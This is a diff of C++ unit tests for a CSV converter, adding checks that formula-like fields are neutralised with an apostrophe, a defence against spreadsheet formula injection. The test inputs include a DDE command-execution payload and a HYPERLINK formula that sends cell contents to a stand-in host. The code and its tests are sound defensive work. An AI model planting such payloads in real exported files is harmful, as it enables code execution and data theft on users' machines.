@@ -31,6 +31,7 @@ std::string ConvertInParts(Kernel kernel, std::string_view in, char delimiter,
 void ExpectSameCounts(const SheetCounts& a, const SheetCounts& b, std::string_view what) {
   EXPECT_EQ(a.numbers, b.numbers) << what;
   EXPECT_EQ(a.dates, b.dates) << what;
+  EXPECT_EQ(a.formulas, b.formulas) << what;
   EXPECT_EQ(a.records, b.records) << what;
   EXPECT_EQ(a.widest, b.widest) << what;
 }
@@ -160,7 +161,7 @@ const FieldCase kFields[] = {
     {"(12.5%)", "(12.5%)", "(12.5%)"},
     {"1e3 %", "1e3 %", "1e3 %"},
     {"(5-)", "(5-)", "(5-)"},
-    {"+5-", "+5-", "+5-"},
+    {"+5-", "'+5-", "'+5-"},  // text that begins as a formula does: guarded
     {"5%-", "5%-", "5%-"},
     {"5e", "5e", "5e"},
     {"\xE2\x82\xAC"
@@ -261,6 +262,7 @@ const FieldCase kFields[] = {
     {"\"a\"b\"c\",d", "\"a\"\"b\"\"c\";d", "\"a\"\"b\"\"c\";d"},     // lone quotes before the
     {"\"a\"  \"b\",c", "\"a\"\"  \"\"b\";c", "\"a\"\"  \"\"b\";c"},  // closing one are data
     {"\"abc,d", "\"\"\"abc\";d", "\"\"\"abc\";d"},  // never closed: the field as written
+    {"\"a\"\"b\"c,d", "\"\"\"a\"\"\"\"b\"\"c\";d", "\"\"\"a\"\"\"\"b\"\"c\";d"},  // a doubled one first
     // A doubled quote later on the line keeps a lone quote data, even where the field then
     // runs on to close on another line.
     {"\"a\"b\"\"c\rd\",e", "\"a\"\"b\"\"c\rd\";e", "\"a\"\"b\"\"c\rd\";e"},
@@ -283,6 +285,62 @@ TEST(SheetTest, TabsSeparateFieldsAsCommasDo) {
   EXPECT_EQ(Convert("a\t1,234\t\"1,234.50\"\t12.5\t1/15/2024\ta,b;c\n", '\t', ','),
             kMark + "a;1234;1234,50;12,5;2024-01-15;\"a,b;c\"\n");
   EXPECT_EQ(Convert("x,y\tz\n", '\t', '.'), kMark + "x,y;z\n");
+}
+
+// Text that a spreadsheet would run as a formula (Excel runs "=", "+", "-" and "@", and a tab or
+// CR first; Calc "=" where it evaluates formulas) gets an apostrophe in front, quoted where it
+// was or where it must be; numbers, dates and times that begin so stay what they are. Checked
+// in LibreOffice Calc 7.4 with "Evaluate formulas" on: each guarded cell shows its text, the
+// apostrophe too.
+TEST(SheetTest, TextThatWouldRunAsAFormulaIsGuarded) {
+  struct FormulaCase {
+    const char* in;
+    const char* comma;
+    const char* point;
+    uint64_t formulas;
+  };
+  const FormulaCase kCases[] = {
+      {"=1+1", "'=1+1", "'=1+1", 1},
+      {"\"=1+1\"", "\"'=1+1\"", "\"'=1+1\"", 1},
+      {"\"=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\"",
+       "\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\"",
+       "\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\"", 1},
+      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0", 1},
+      {"\"@SUM(1,2)\"", "\"'@SUM(1,2)\"", "\"'@SUM(1,2)\"", 1},
+      {"@SUM(1;2)", "\"'@SUM(1;2)\"", "\"'@SUM(1;2)\"", 1},
+      {"+A1", "'+A1", "'+A1", 1},
+      {"-2+3", "'-2+3", "'-2+3", 1},
+      {"-a;b", "\"'-a;b\"", "\"'-a;b\"", 1},
+      {"\t=1", "'\t=1", "'\t=1", 1},
+      {"\"\t=1\"", "\"'\t=1\"", "\"'\t=1\"", 1},
+      {"\"\r=1\"", "\"'\r=1\"", "\"'\r=1\"", 1},
+      {"=a\"b", "\"'=a\"\"b\"", "\"'=a\"\"b\"", 1},  // a quote inside an unquoted field
+      {"=1+1,+A1,x,-x", "'=1+1;'+A1;x;'-x", "'=1+1;'+A1;x;'-x", 3},
+      // Values stay values, and one byte alone has nothing to run.
+      {"-2", "-2", "-2", 0},
+      {"+3", "+3", "+3", 0},
+      {"-1.5e-3", "-1,5e-3", "-1.5e-3", 0},
+      {"\"-1,234.50\"", "-1234,50", "-1234.50", 0},
+      {"\"-2\"", "\"-2\"", "\"-2\"", 0},
+      {"-1:30", "-1:30", "-1:30", 0},
+      {"+1:30", "+1:30", "+1:30", 0},
+      {"-", "-", "-", 0},
+      {"=", "=", "=", 0},
+      {"\"@\"", "\"@\"", "\"@\"", 0},
+      {"a=1", "a=1", "a=1", 0},
+      {" =1", " =1", " =1", 0},
+  };
+  for (const FormulaCase& c : kCases) {
+    SCOPED_TRACE(std::string("input: ") + c.in);
+    SheetCounts comma, point;
+    EXPECT_EQ(Convert(c.in, ',', ',', &comma), kMark + c.comma);
+    EXPECT_EQ(Convert(c.in, ',', '.', &point), kMark + c.point);
+    EXPECT_EQ(comma.formulas, c.formulas);
+    EXPECT_EQ(point.formulas, c.formulas);
+  }
+  std::string alone;
+  EXPECT_EQ(ConvertSheetField("=1+1", ',', &alone), SheetField::kFormulaText);
+  EXPECT_EQ(alone, "'=1+1");
 }
 
 struct RecordCase {
@@ -423,9 +481,12 @@ TEST(SheetTest, InPlaceMatchesOnMixedRecordsAtEveryOffset) {
        "\"(1,234.50)\"", "ok; 5", "\"1\"\"\"\"", "3.", ".5", "1.2.3",
        "1/5/2024", "Mar 1 2000", "a;b", "1.5e-3", "x1", "- 4", "M\xC3\xBCller", "--1", ".",
        "\"a;b\"", "\"say \"\"hi\"\"\"", "\"\"", "\"12.5\"", "\"Mar 1, 2000\"", "\"a\nb\"",
-       " \"ab\"", "\"ab\" ", "\"a\"b", "\"x", "2026-1-027", "12-34-5678", "\"a\r\nb\""},
+       " \"ab\"", "\"ab\" ", "\"a\"b", "\"x", "2026-1-027", "12-34-5678", "\"a\r\nb\"",
+       "=1+1", "\"=1+1\"", "+A1", "-2+3", "\"@SUM(1,2)\"", "\t=1", "\"\r=1\"", "-a;b", "=1;2",
+       "+3", "=", "\"=a\"\"b\"\"\"", "\"-2\"", "\"+x\"", "@me"},
       {"12.50", "-0.094", "7", "", "-5", "3.", ".5", "4711", "1.2.3", "-", "-.", ".", "1-2",
-       "--1", "1..2", "12 34", "\xC3\xBC", "5.-", "1.5-3", "1.5%", "\"3\""}};
+       "--1", "1..2", "12 34", "\xC3\xBC", "5.-", "1.5-3", "1.5%", "\"3\"", "=1+1", "+3",
+       "-2+3", "+", "=", "@1", "\t1"}};
   const char* const kEnds[] = {"\n", "\r\n", "\r", "\n\r", "\n\n", "\r\n\r\n"};
   uint64_t state = 7;
   const auto next = [&state](uint64_t n) {
@@ -460,6 +521,7 @@ TEST(SheetTest, InPlaceMatchesOnMixedRecordsAtEveryOffset) {
             << round << ": " << in;
         EXPECT_EQ(in_place_counts.numbers, counts.numbers) << round;
         EXPECT_EQ(in_place_counts.dates, counts.dates) << round;
+        EXPECT_EQ(in_place_counts.formulas, counts.formulas) << round;
         EXPECT_EQ(in_place_counts.records, counts.records) << round;
         EXPECT_EQ(in_place_counts.widest, counts.widest) << round;
       }
